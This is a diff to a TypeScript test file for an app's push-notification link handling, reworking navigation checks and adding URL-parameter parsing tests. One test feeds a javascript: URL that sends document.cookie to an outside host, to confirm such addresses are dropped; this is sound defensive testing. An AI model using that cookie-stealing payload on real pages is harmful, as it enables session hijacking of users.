@@ -4,14 +4,15 @@ import { registerInterceptors } from '../../app_module/routing_setup';
 import { qxLogisticVantaModuleInterceptorInfoList } from '../../app_module/interceptors/interceptor_info_list';
 import { installTransport } from '../../platform/channels/host';
 import type { HostMap } from '../../platform/channels/host_answer';
-import { BuildContext, MaterialPageRoute, Navigator, PageRoute, type Route } from '../../platform/navigation';
+import { BuildContext, MaterialPageRoute, Navigator, PageRoute } from '../../platform/navigation';
 import { ProviderScope } from '../../platform/provider';
 import { createSimulatedHost, type SimulatedHost } from '../../platform/simulated_host';
+import { FRouter } from '../../vanta_router/router/router';
 import { JumpTabEvent } from '../event/jump_tab_event';
 import { setLoginEntry } from '../login/login_entry';
 import { CacheUtil } from '../utils/cache_util';
 import { EventBusUtils } from '../utils/even_bus_util';
-import { KivCupertinoPageRoute } from '../utils/kiv_cupertino_page_route';
+import { VantaWebView } from '../web/vanta_web_view';
 import {
   IPushAction,
   NoAction,
@@ -22,14 +23,8 @@ import {
 } from './many_actions';
 import type { WebPagePush } from './open_web_page';
 import { PushActionFactory } from './push_action_factory';
-import type { WebPageRequest } from './push_link';
+import { queryPairs, type WebPageRequest } from './push_link';
 import { handlePushLogistic } from './push_util';
-
-/** Stands in for the web page container: it only shows what it was asked to open. */
-function WebPageProbe(props: { request: WebPageRequest }) {
-  return <p>{props.request.url}</p>;
-}
-const probe = (request: WebPageRequest) => <WebPageProbe request={request} />;
 
 const login = vi.fn(async () => true);
 let host: SimulatedHost;
@@ -62,13 +57,20 @@ const flush = () => new Promise((resolve) => setTimeout(resolve, 0));
 
 type Effect = { open: WebPageRequest; via: WebPagePush } | 'login' | { tab: number } | 'nothing';
 
-/** What the user sees: pages opened (how), the login, a tab switch, or nothing. */
-function observed(navigator: Navigator, context: BuildContext): string[] {
-  const seen: string[] = navigator.routes.slice(1).map((route: Route) => {
-    const page = (route as PageRoute).builder(context).props as { request: WebPageRequest };
-    const via = route instanceof KivCupertinoPageRoute ? 'router' : 'navigator';
-    return `page ${JSON.stringify(page.request)} ${via}`;
+/**
+ * What the user sees: the web pages opened (the container and what it shows), how they went out
+ * (through the router, on the green channel, or straight onto the navigator), the login and tab switches.
+ */
+function observed(navigator: Navigator, context: BuildContext, routerPushes: readonly unknown[][]): string[] {
+  const seen: string[] = navigator.routes.slice(1).map((route) => {
+    const { page } = (route as PageRoute).builder(context).props as { page: unknown };
+    if (!(page instanceof VantaWebView)) return 'another page';
+    const { url, needLogin, afterLoginOpen } = page;
+    return `page ${JSON.stringify({ url, needLogin, afterLoginOpen })}`;
   });
+  for (const [, options] of routerPushes) {
+    seen.push((options as { isGreenChannel?: boolean }).isGreenChannel ? 'via greenChannel' : 'via router');
+  }
   if (login.mock.calls.length) seen.push(`login ${login.mock.calls.length}`);
   return [...seen, ...tabs.map((tab) => `tab ${tab}`)];
 }
@@ -78,9 +80,10 @@ function expected(effect: Effect, loggedIn: boolean): string[] {
   if (effect === 'nothing') return [];
   if (effect === 'login') return ['login 1'];
   if ('tab' in effect) return [`tab ${effect.tab}`];
+  const via = effect.via === 'navigator' ? [] : [`via ${effect.via}`];
   // Through the router a logged-out user gets the login, and the page is dropped.
-  if (effect.via === 'router' && !loggedIn) return ['login 1'];
-  return [`page ${JSON.stringify(effect.open)} ${effect.via === 'navigator' ? 'navigator' : 'router'}`];
+  if (effect.via === 'router' && !loggedIn) return [...via, 'login 1'];
+  return [`page ${JSON.stringify(effect.open)}`, ...via];
 }
 
 const page = (url: string, needLogin: boolean, afterLoginOpen = false) => ({
@@ -249,12 +252,15 @@ describe('push, live-activity and widget texts', () => {
       login.mockClear();
       tabs.length = 0;
       host.calls.length = 0;
+      const routerPush = vi.spyOn(FRouter.instance, 'push');
       const { navigator, context } = setUp();
-      handlePushLogistic(context, text, probe);
+      handlePushLogistic(context, text);
       await flush();
-      expect(observed(navigator, context), loggedIn ? 'logged in' : 'logged out').toEqual(
-        expected(effect, loggedIn),
-      );
+      expect(
+        observed(navigator, context, routerPush.mock.calls),
+        loggedIn ? 'logged in' : 'logged out',
+      ).toEqual(expected(effect, loggedIn));
+      routerPush.mockRestore();
       const clicks = host
         .callsOf('qx.logistic.orba.channel', 'trackClickEvent')
         .map((call) => ((call.args as [HostMap])[0] as HostMap).cls);
@@ -263,7 +269,7 @@ describe('push, live-activity and widget texts', () => {
   });
 
   it('logs a dropped address by its scheme only', () => {
-    handlePushLogistic(setUp().context, 'javascript:fetch("https://x.cn/?t="+document.cookie)', probe);
+    handlePushLogistic(setUp().context, 'javascript:fetch("https://x.cn/?t="+document.cookie)');
     expect(console.warn).toHaveBeenCalledExactlyOnceWith(
       '[push] dropped an address that is not http(s): javascript:',
     );
@@ -273,5 +279,36 @@ describe('push, live-activity and widget texts', () => {
     const { context } = setUp();
     const factory = new PushActionFactory(context);
     for (const { text } of rows) expect(factory.createAction(text).context).toBe(context);
+  });
+});
+
+describe('PushActionFactory.getUrlParams and getTabIndex', () => {
+  const factory = () => new PushActionFactory(setUp().context);
+  const pairs = (query: string) => queryPairs(`x?${query}`);
+
+  it.each([
+    ['needLogin===true&&&jump===A', 'needLogin===true&&&jump===A'],
+    ['jump===A&&&needLogin===no', 'needLogin===no&&&jump===A'],
+    ['jump===A', 'needLogin===false&&&jump===A'],
+    [
+      'needLogin===true&&&jump===A&&&afterLoginOpen===true',
+      'needLogin===true&&&jump===A&&&afterLoginOpen===true',
+    ],
+    ['needLogin===true&&&jump===A&&&afterLoginOpen===TRUE', 'needLogin===true&&&jump===A'],
+    ['needLogin===true', null],
+  ])('the pairs %s give the web-page payload %s', (query, payload) => {
+    expect(factory().getUrlParams(pairs(query))).toBe(payload);
+  });
+
+  it.each([
+    ['type===3&&&jump===2', '2'],
+    ['type===3&&&jump===', ''],
+    ['type===3', null],
+  ])('the pairs %s give the tab index text %j', (query, tab) => {
+    expect(factory().getTabIndex(pairs(query))).toBe(tab);
+  });
+
+  it('give nothing for a link without pairs', () => {
+    expect([factory().getUrlParams(null), factory().getTabIndex(null)]).toEqual([null, null]);
   });
 });
